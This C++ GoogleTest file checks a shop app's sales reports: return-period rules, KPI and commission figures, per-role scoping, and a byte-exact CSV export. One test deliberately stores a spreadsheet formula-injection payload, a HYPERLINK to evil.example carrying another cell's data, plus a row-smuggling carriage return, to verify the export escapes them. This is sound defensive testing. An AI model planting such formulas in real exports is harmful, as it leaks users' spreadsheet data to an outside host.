// The sales analyses, the CSV export and the KPI reports through the whole
// router.
#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>
#include <sstream>

#include "reports/sales_csv.hpp"
#include "tests/support/stock_shop.hpp"

namespace mervane::handlers::sales_reports_api {
namespace {

using test::parse;
using test::StockShop;

constexpr std::int64_t kMarch10 = 1'741'608'000;  // 2025-03-10 12:00 UTC
constexpr std::int64_t kApril5 = 1'743'854'400;   // 2025-04-05 12:00 UTC
// The month starts are midnight at UTC+7: this one is 2025-02-28 17:00 UTC. The two order dates
// above lie well inside their months, so they fall in the same month under either clock.
constexpr std::int64_t kMarchStart = 1'740'762'000;
constexpr std::int64_t kAprilStart = 1'743'440'400;
constexpr std::int64_t kMayStart = 1'746'032'400;

// Gives the sales role the right to open the reports without any right to see everyone's sales. An
// is such a salesperson with a target of 1000; Bình is an admin without a target, so the tests
// have both a limited and an unlimited employee.
void sales_staff(StockShop& s) {
    s.exec("INSERT INTO role_permissions (role, feature, allowed, can_add, can_edit, can_delete, updated_at)"
           " VALUES ('sales', 'reports.read', true, false, false, false, 0);"
           "INSERT INTO local_users (id, username, password_hash, full_name, role, is_active, created_at, kpi_target)"
           " VALUES ('an', 'an', 'x', 'An', 'sales', TRUE, 0, 1000), ('binh', 'binh', 'x', 'Bình', 'admin', TRUE, 0, "
           "NULL)");
}

// Returns NaN when the employee has no row, which keeps an absent row apart from a row with a
// figure of 0. NaN is unequal even to itself, so callers must test it with isnan. The value must
// be a JSON double, as as_double throws on an integer.
double figure(const boost::json::value& answer, std::string_view employee, std::string_view key) {
    for (const auto& row : answer.at("data").as_array())
        if (row.at("employee_id").as_string() == employee) return row.at(key).as_double();
    return std::nan("");
}

// A return booked in its own period moves its cut from the order's period to
// the return's; one without the flag stays in the order's figures.
TEST(SalesReportRoutes, ReturnPeriodRule) {
    StockShop s("sr_kytra");
    sales_staff(s);
    auto c = s.api.pool->acquire();
    test::add_sale_order(c, {.id = "O1", .partner_id = "kh1", .date = kMarch10, .total = 1000, .paid = 1000});
    // The revenue is set by hand, as the figure the reports start from; the return below does not
    // change it in this test, whichever way its flag stands.
    c.exec("UPDATE sale_orders SET employee_id = 'an', revenue = 1000 WHERE id = 'O1'");
    test::add_sale_return(c, {.id = "R1",
                              .order_id = std::string("O1"),
                              .partner_id = "kh1",
                              .date = kApril5,
                              .total = 110,
                              .ky_tra = true});
    // Of the 110 returned, 100 is the cut in revenue. The expected figures move by 100 and not by
    // 110, which shows that the reports use the cut and not the return's total.
    c.exec("UPDATE sale_returns SET revenue_cut = 100 WHERE id = 'R1'");
    const auto range = [](std::int64_t a, std::int64_t b) {
        // Takes the start of the next month and steps back one second, because the reports include
        // both bounds. Without that, an order at the first second of April would count in both
        // months.
        return "?from_date=" + std::to_string(a) + "&to_date=" + std::to_string(b - 1);
    };
    const std::string march = range(kMarchStart, kAprilStart), april = range(kAprilStart, kMayStart);
    struct Case {
        bool ky_tra;
        std::string target;
        std::string key;
        double expected;  // NaN: no row for the employee
    };
    // Expected of the ranking in April: it lists only employees with orders in the range, and a
    // return alone does not bring An into it. Revenue by employee does list him there.
    const double none = std::nan("");
    // With the flag, March shows 1000 + 100 = 1100 and April -100, and the KPI answer for month 13
    // holds both, 1100 - 100 = 1000. Without it, March keeps the stored 1000 and April shows a row
    // with 0.
    const Case cases[] = {
        {true, "/api/reports/sales-ranking" + march, "total_revenue", 1100},
        {true, "/api/reports/sales-ranking" + april, "total_revenue", none},
        {true, "/api/reports/revenue-by-employee" + march, "total_revenue", 1100},
        {true, "/api/reports/revenue-by-employee" + april, "total_revenue", -100},
        {true, "/api/reports/kpi?year=2025&month=3", "actual", 1100},
        {true, "/api/reports/kpi?year=2025&month=4", "actual", -100},
        {true, "/api/reports/kpi?year=2025&month=13", "actual", 1000},
        {false, "/api/reports/sales-ranking" + march, "total_revenue", 1000},
        {false, "/api/reports/revenue-by-employee" + april, "total_revenue", 0},
        {false, "/api/reports/kpi?year=2025&month=3", "actual", 1000},
        {false, "/api/reports/kpi?year=2025&month=4", "actual", 0},
    };
    for (const auto& k : cases) {
        // The same return is switched between the two rules, and each case sets the flag it needs,
        // so the cases do not depend on their order.
        c.exec("UPDATE sale_returns SET ky_tra = $1 WHERE id = 'R1'", k.ky_tra);
        auto r = s.owner("GET", k.target);
        ASSERT_EQ(r.status, 200) << k.target << " " << r.body;
        const double got = figure(parse(r), "an", k.key);
        if (std::isnan(k.expected))
            EXPECT_TRUE(std::isnan(got)) << k.target;
        else
            EXPECT_EQ(got, k.expected) << k.target << " ky_tra=" << k.ky_tra;
    }
    // The last case left the flag off. With it on again, March's actual is 1100 against a target
    // of 1000, hence 110 percent completion and a gap of 100 below.
    c.exec("UPDATE sale_returns SET ky_tra = TRUE WHERE id = 'R1'");
    auto kpi = parse(s.owner("GET", "/api/reports/kpi?year=2025&month=3"));
    EXPECT_EQ(kpi.at("month"), 3);
    EXPECT_EQ(kpi.at("year"), 2025);
    EXPECT_EQ(figure(kpi, "an", "completion_pct"), 110);
    EXPECT_EQ(figure(kpi, "an", "gap"), 100);
    // Bình's target is NULL in the database and is answered as 0.
    EXPECT_EQ(figure(kpi, "binh", "target"), 0);
    EXPECT_TRUE(std::isnan(figure(kpi, "own", "actual")));  // the owner is never listed
    // One more than the largest signed 32-bit integer: a month that does not fit is refused as a
    // bad request and not wrapped round to some other number.
    EXPECT_EQ(s.owner("GET", "/api/reports/kpi?month=2147483648").status, 400);
}

// Follows one pair of orders through three reports, first as the owner and then as An, to show
// what the sales scope removes and what the missing finance right blanks out.
TEST(SalesReportRoutes, ScopeAndCostFields) {
    StockShop s("sr_scope");
    sales_staff(s);
    auto c = s.api.pool->acquire();
    test::add_sale_order(c, {.id = "O1", .partner_id = "kh1", .date = kMarch10, .total = 1000});
    test::add_sale_order(c, {.id = "O2", .partner_id = "kh1", .date = kMarch10, .total = 3000});
    // Only An's order gets a line: 2 pieces at a cost of 300 make 600, so his margin on 1000 is 40
    // percent. Product p1 falls under '_none' in the group report.
    c.exec_script("UPDATE sale_orders SET employee_id = 'an', revenue = 1000 WHERE id = 'O1';"
                  "UPDATE sale_orders SET employee_id = 'binh', revenue = 3000 WHERE id = 'O2';"
                  "INSERT INTO sale_order_items (id, sale_order_id, product_id, unit, quantity, unit_price, line_total,"
                  " cost_price) VALUES ('i1', 'O1', 'p1', 'cai', 2, 500, 1000, 300)");
    auto all = parse(s.owner("GET", "/api/reports/sales-ranking")).at("data").as_array();
    ASSERT_EQ(all.size(), 2u);
    // Bình's 3000 puts him first and An second, the place An must still be told when he sees no
    // row but his own.
    EXPECT_EQ(all[1].at("employee_id"), "an");
    EXPECT_EQ(all[1].at("total_cogs").as_double(), 600);
    EXPECT_EQ(all[1].at("gross_margin").as_double(), 40);
    // Limited to own sales: the caller's row with its rank among all, costs hidden.
    auto own = parse(s.as("an", "GET", "/api/reports/sales-ranking")).at("data").as_array();
    ASSERT_EQ(own.size(), 1u);
    EXPECT_EQ(own[0].at("rank"), 2);
    // The keys must be there with null values; at() would throw if they had been removed.
    for (const char* k : {"total_cogs", "gross_profit", "gross_margin"}) EXPECT_TRUE(own[0].at(k).is_null()) << k;
    auto by_employee = parse(s.as("an", "GET", "/api/reports/revenue-by-employee")).at("data").as_array();
    ASSERT_EQ(by_employee.size(), 1u);
    EXPECT_EQ(by_employee[0].at("employee_id"), "an");
    auto groups = parse(s.as("an", "GET", "/api/reports/revenue-by-product-group"));
    // The total is 1000 and not 4000: the scope narrows the total along with the rows, so An's
    // single group makes up 100 percent and Bình's revenue cannot be read from the answer.
    EXPECT_EQ(groups.at("total_revenue").as_double(), 1000);
    EXPECT_EQ(groups.at("data").as_array()[0].at("group_id"), "_none");
    EXPECT_EQ(groups.at("data").as_array()[0].at("revenue_pct").as_double(), 100);
    EXPECT_TRUE(groups.at("data").as_array()[0].at("total_cogs").is_null());
    auto range = parse(s.owner("GET", "/api/reports/revenue-by-employee"));
    // No dates were sent, so the answer names the defaults: 0 and the largest int64.
    EXPECT_EQ(range.at("from"), 0);
    EXPECT_EQ(range.at("to"), 9223372036854775807);
}

// Builds the payout up in steps on one paid order: product commission alone, then tiers on top,
// then a return. Each step changes the data left by the one before, so their order matters.
TEST(SalesReportRoutes, CommissionPayout) {
    StockShop s("sr_payout");
    sales_staff(s);
    auto c = s.api.pool->acquire();
    test::add_sale_order(c, {.id = "O1", .partner_id = "kh1", .date = kMarch10, .total = 1000, .paid = 1000});
    test::add_sale_order(c, {.id = "O2", .partner_id = "kh1", .date = kMarch10, .total = 3000});
    // The stored commission of An's line is 50. His tier starts at a revenue of 500 and pays 2.5
    // percent; a NULL valid_to leaves it without an end, so it is in force in March.
    c.exec_script(
        "UPDATE sale_orders SET employee_id = 'an', revenue = 1000 WHERE id = 'O1';"
        "UPDATE sale_orders SET employee_id = 'binh', revenue = 3000 WHERE id = 'O2';"
        "INSERT INTO sale_order_items (id, sale_order_id, product_id, unit, quantity, unit_price, line_total)"
        " VALUES ('i1', 'O1', 'p1', 'cai', 4, 250, 1000);"
        "INSERT INTO sale_commissions (id, sale_order_id, sale_order_item_id, employee_id, product_id, amount,"
        " created_at) VALUES ('sc1', 'O1', 'i1', 'an', 'p1', 50, 0);"
        "INSERT INTO kpi_tiers (id, employee_id, valid_from, valid_to, revenue_from, pct, created_at)"
        " VALUES ('t1', 'an', 0, NULL, 500, 2.5, 0)");
    const std::string q =
        "/api/reports/kpi-paid-only?from=" + std::to_string(kMarchStart) + "&to=" + std::to_string(kAprilStart - 1);
    // A shop without commission rules is migrated to group rates; this one pays per product.
    s.setting("commission_mode", "product");
    auto all = parse(s.owner("GET", q));
    EXPECT_EQ(all.at("paid_only"), true);
    const auto& rows = all.at("data").as_array();
    ASSERT_EQ(rows.size(), 1u);  // the unpaid order of Bình counts for nothing
    EXPECT_EQ(rows[0].at("employee_id"), "an");
    EXPECT_EQ(rows[0].at("total_revenue").as_double(), 1000);
    EXPECT_EQ(rows[0].at("total_commission").as_double(), 50);
    // The payout is the product commission of 50 alone. The tier An reaches adds nothing to it
    // until the setting changed below allows both.
    EXPECT_EQ(rows[0].at("payout").as_double(), 50);
    EXPECT_EQ(rows[0].at("paid_invoices"), 1);
    EXPECT_EQ(rows[0].at("tier_months").as_array().size(), 1u);
    // Tiers paid as well, month by month.
    c.exec("INSERT INTO app_config (key, value, updated_at) VALUES ('commission_single_mode', 'false', 0)");
    auto both = parse(s.owner("GET", q)).at("data").as_array();
    ASSERT_EQ(both.size(), 1u);
    EXPECT_EQ(both[0].at("tier_commission").as_double(), 25);
    EXPECT_EQ(both[0].at("tier_pct").as_double(), 2.5);
    EXPECT_EQ(both[0].at("payout").as_double(), 75);
    // Taking back: half of the goods came back within the period.
    test::add_sale_return(
        c, {.id = "R1", .order_id = std::string("O1"), .partner_id = "kh1", .date = kMarch10 + 1, .total = 500});
    // The lines are what the commission is taken back on: 2 of the 4 pieces, worth 500 of 1000,
    // came back, so half of the 50 remains.
    c.exec("INSERT INTO sale_return_items (id, sale_return_id, product_id, unit, quantity, unit_price, line_total)"
           " VALUES ('ri1', 'R1', 'p1', 'cai', 2, 250, 500)");
    auto back = parse(s.owner("GET", q)).at("data").as_array();
    ASSERT_EQ(back.size(), 1u);
    EXPECT_EQ(back[0].at("total_commission").as_double(), 25);
    EXPECT_EQ(parse(s.as("binh", "GET", q)).at("data").as_array().size(), 1u);  // an admin sees everyone
    // A range whose start lies after its end is answered with an empty list and not with an error.
    EXPECT_EQ(s.owner("GET", "/api/reports/kpi-paid-only?from=5&to=1").body.find(R"("data":[])") != std::string::npos,
              true);
}

// Finds the source tree from MERVANE_SOURCE_DIR or, when that is unset or empty, from the test
// program's own place, two directories below the root. The /proc path ties this fallback to Linux.
// A file that cannot be opened gives an empty string, so the comparison fails instead of being
// skipped.
std::string golden_csv() {
    const char* dir = std::getenv("MERVANE_SOURCE_DIR");
    const std::filesystem::path root =
        dir && *dir ? std::filesystem::path(dir)
                    : std::filesystem::canonical("/proc/self/exe").parent_path().parent_path().parent_path();
    // Binary mode keeps the carriage returns and newlines inside the names as they are, which a
    // byte-for-byte comparison needs.
    std::ifstream in(root / "tests/golden/sales_by_employee.csv", std::ios::binary);
    std::stringstream ss;
    ss << in.rdbuf();
    return ss.str();
}

// Compares a whole export with a stored file. The orders are chosen so that quoting, rounding,
// sorting and the ky_tra rule each leave a mark in it; a change to any of them, or to this data,
// means the stored file must change too.
TEST(SalesCsv, FileByteForByte) {
    StockShop s("sr_csv");
    sales_staff(s);
    auto c = s.api.pool->acquire();
    // Each name holds one character that forces quotes around a cell: a comma, a quote, a newline
    // and a carriage return.
    const std::pair<const char*, const char*> customers[] = {
        {"ca", "Công ty A, B"}, {"cb", "Tên \"x\""}, {"cc", "A\nB"}, {"cd", "C\rD"}};
    for (const auto& [id, name] : customers) {
        test::add_customer(c, {.id = id});
        c.exec("UPDATE customers SET name = $2 WHERE id = $1", std::string(id), std::string(name));
    }
    const std::int64_t t = 1'741'217'400;  // 2025-03-05 23:30 UTC: the 6th at UTC+7, the 5th in the file
    test::add_sale_order(c, {.id = "DH1", .partner_id = "ca", .date = t, .total = 1500, .paid = 1500});
    test::add_sale_order(c, {.id = "DH2", .partner_id = "cb", .date = t, .total = 1235.5});
    test::add_sale_order(c, {.id = "DH3", .partner_id = "cc", .date = t, .total = 0});
    // One day older than the others, which gives the descending date order something to sort.
    test::add_sale_order(c, {.id = "DH4", .partner_id = "cd", .date = t - 86'400, .total = 2, .paid = 1});
    // The halves check rounding to the even neighbour: 1234.5 becomes 1234 and 1235.5 becomes
    // 1236. The revenue of -200.4 checks a negative amount. DH3 and DH4 are not assigned to an
    // employee here.
    c.exec_script("UPDATE sale_orders SET employee_id = 'an', subtotal = 1234.5, revenue = 1234 WHERE id = 'DH1';"
                  "UPDATE sale_orders SET employee_id = 'binh', subtotal = 1235.5, revenue = -200.4 WHERE id = 'DH2';"
                  "UPDATE sale_orders SET subtotal = 2, revenue = 2 WHERE id = 'DH4'");
    test::add_sale_return(
        c,
        {.id = "R1", .order_id = std::string("DH1"), .partner_id = "ca", .date = t, .total = 110000, .ky_tra = true});
    // Carries no ky_tra flag, so its total and its cut of 5 must not show up in the figures of
    // DH1.
    test::add_sale_return(c, {.id = "R2", .order_id = std::string("DH1"), .partner_id = "ca", .date = t, .total = 5});
    c.exec_script(
        "UPDATE sale_returns SET revenue_cut = 100000 WHERE id = 'R1'; UPDATE sale_returns SET revenue_cut = 5"
        " WHERE id = 'R2'");
    auto r = s.owner("GET", "/api/reports/sales-by-employee.csv");
    ASSERT_EQ(r.status, 200);
    EXPECT_EQ(r.body, golden_csv());
    EXPECT_EQ(r.header("content-type"), "text/csv; charset=utf-8");
    EXPECT_TRUE(r.header("content-disposition")->starts_with("attachment; filename=\"sales_by_employee_"));
    // Limited to own sales: only An's order.
    auto own = s.as("an", "GET", "/api/reports/sales-by-employee.csv");
    // Revenue is 1234 + 100000, total 1500 + 110000, and VAT the 110000 - 100000 of the flagged
    // return. The return's 5 is in none of them. The name is quoted for its comma, the plain ones
    // are not.
    EXPECT_EQ(own.body, reports::sales_csv_head() +
                            "DH1,05/03/2025,ca,\"Công ty A, B\",An,1234,0,101234,10000,111500,1500,0,paid\n");
    // No order can match a range that ends before it starts, so only the heading is left.
    auto empty = s.owner("GET", "/api/reports/sales-by-employee.csv?from_date=1&to_date=0");
    EXPECT_EQ(empty.body, reports::sales_csv_head());
}

// A spreadsheet runs a cell that starts like a formula and ends a row at a
// bare carriage return: names that try either come out as plain text in
// their own cell, while the amounts stay numbers, negative ones included.
TEST(SalesCsv, HostileNamesStayTextInTheirCell) {
    StockShop s("sr_csv_hostile");
    sales_staff(s);
    auto c = s.api.pool->acquire();
    test::add_customer(c, {.id = "kx"});
    // The code starts with a minus and the name with an equals sign; the name's quotes and comma
    // also call for CSV quoting, so both protections must work on one cell.
    c.exec("UPDATE customers SET code = '-KH1', name = $1 WHERE id = 'kx'",
           std::string("=HYPERLINK(\"http://evil.example/?d=\"&B2,\"Xem\")"));
    test::add_customer(c, {.id = "ky"});
    // The carriage return has no newline after it, and the text behind it looks like the start of
    // another order's row. It must stay inside one quoted cell.
    c.exec("UPDATE customers SET code = '@KH2', name = $1 WHERE id = 'ky'", std::string("Ba\rDH9,01/01/2025,x"));
    const std::int64_t t = 1'741'217'400;
    test::add_sale_order(c, {.id = "DX", .partner_id = "kx", .date = t, .total = 0});
    // A minute older than DX, so the two rows of the same employee come out in a fixed order.
    test::add_sale_order(c, {.id = "DY", .partner_id = "ky", .date = t - 60, .total = 0});
    // Negative amounts stand beside names that begin with the same sign, to show that only text
    // cells are changed. The plus sign in the order number covers the one text column not used so
    // far at the start of a row.
    c.exec_script("UPDATE sale_orders SET employee_id = 'an', revenue = -125000, remaining = -125000 WHERE id = 'DX';"
                  "UPDATE sale_orders SET employee_id = 'an', order_no = '+DY' WHERE id = 'DY'");
    auto r = s.owner("GET", "/api/reports/sales-by-employee.csv");
    ASSERT_EQ(r.status, 200);
    // Text cells starting with a formula sign get an apostrophe in front, and quotes inside a
    // quoted cell are doubled. The name with the carriage return is only quoted, as it begins with
    // a letter, and both amounts of -125000 stay bare.
    EXPECT_EQ(r.body, reports::sales_csv_head() +
                          "DX,05/03/2025,'-KH1,\"'=HYPERLINK(\"\"http://evil.example/?d=\"\"&B2,\"\"Xem\"\")\",An,"
                          "0,0,-125000,0,0,0,-125000,paid\n"
                          "'+DY,05/03/2025,'@KH2,\"Ba\rDH9,01/01/2025,x\",An,0,0,0,0,0,0,0,paid\n");
}

// Checks the text helpers without a shop or database, on values where a different rounding or time
// zone would show.
TEST(SalesCsv, Texts) {
    // The time in the name is UTC: the same moment at UTC+7 would read 212501.
    EXPECT_EQ(reports::sales_csv_file_name(1'741'184'701), "sales_by_employee_20250305_142501.csv");
    struct Case {
        double x;
        const char* text;
    };
    // Exact halves go to the even neighbour, so 2.5 gives 2. The 1e20 is beyond the range of int64
    // and must still be written in full digits, without an exponent.
    const Case cases[] = {
        {1234.5, "1234"}, {1235.5, "1236"}, {1500000, "1500000"}, {-200.4, "-200"}, {1e20, "100000000000000000000"},
        {2.5, "2"}};
    for (const auto& c : cases) EXPECT_EQ(reports::sales_csv_amount(c.x), c.text) << c.x;
    // 23:30 UTC on the 5th: counting days at UTC+7 would give the 6th.
    EXPECT_EQ(reports::sales_csv_date(1'741'217'400), "05/03/2025");
}

}  // namespace
}  // namespace mervane::handlers::sales_reports_api
